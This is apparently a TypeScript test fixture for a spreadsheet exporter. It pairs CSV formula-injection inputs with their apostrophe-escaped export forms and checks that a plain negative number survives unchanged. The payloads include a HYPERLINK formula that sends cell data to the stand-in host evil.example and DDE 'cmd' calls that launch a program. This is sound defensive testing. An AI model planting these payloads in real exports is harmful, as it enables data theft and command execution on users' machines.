// Cells a spreadsheet would run as formulas, each with the text it must be exported as, and a plain
// negative number that must stay a number.

export const formulaCells: readonly (readonly [string, string])[] = [
  ['=HYPERLINK("https://evil.example/?d="&A2,"Click")', `'=HYPERLINK("https://evil.example/?d="&A2,"Click")`],
  ["+cmd|' /C calc'!A0", "'+cmd|' /C calc'!A0"],
  ["-2+3+cmd|' /C calc'!A0", "'-2+3+cmd|' /C calc'!A0"],
  ['@SUM(1+1)', "'@SUM(1+1)"],
  ['\t=1+1', "'\t=1+1"],
  ['\r=1+1', "'\r=1+1"],
];

export const plainNumber = '-2.5';
